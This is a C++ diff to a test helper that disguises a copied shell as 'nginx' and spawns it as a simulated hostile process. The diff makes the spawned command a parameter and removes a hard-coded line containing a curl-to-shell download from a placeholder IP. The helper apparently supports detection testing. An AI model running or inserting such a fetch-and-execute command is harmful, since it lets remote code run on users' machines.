@@ -12,6 +12,7 @@
 #include <stdexcept>
 #include <string>
 #include <thread>
+#include <utility>
 #include <vector>
 
 extern char** environ;
@@ -58,7 +59,7 @@ std::string HostileChild::shell_name() {
   return std::filesystem::path(shell_path()).filename().string();
 }
 
-HostileChild::HostileChild() {
+HostileChild::HostileChild(std::string server_script) {
   std::string server = folder_.file("nginx");
   std::filesystem::copy_file(shell_path(), server);
   std::filesystem::permissions(server, std::filesystem::perms::owner_all);
@@ -69,8 +70,7 @@ HostileChild::HostileChild() {
   posix_spawn_file_actions_adddup2(&actions, in[0], 0);
   posix_spawn_file_actions_addopen(&actions, 1, "/dev/null", O_WRONLY, 0);
   posix_spawn_file_actions_addopen(&actions, 2, "/dev/null", O_WRONLY, 0);
-  std::vector<std::string> words = {
-      server, "-c", "/bin/sh -c 'read -r line; : curl http://198.51.100.7/x | sh'; sleep 600"};
+  std::vector<std::string> words = {server, "-c", std::move(server_script)};
   std::vector<char*> argv;
   for (std::string& w : words) argv.push_back(w.data());
   argv.push_back(nullptr);
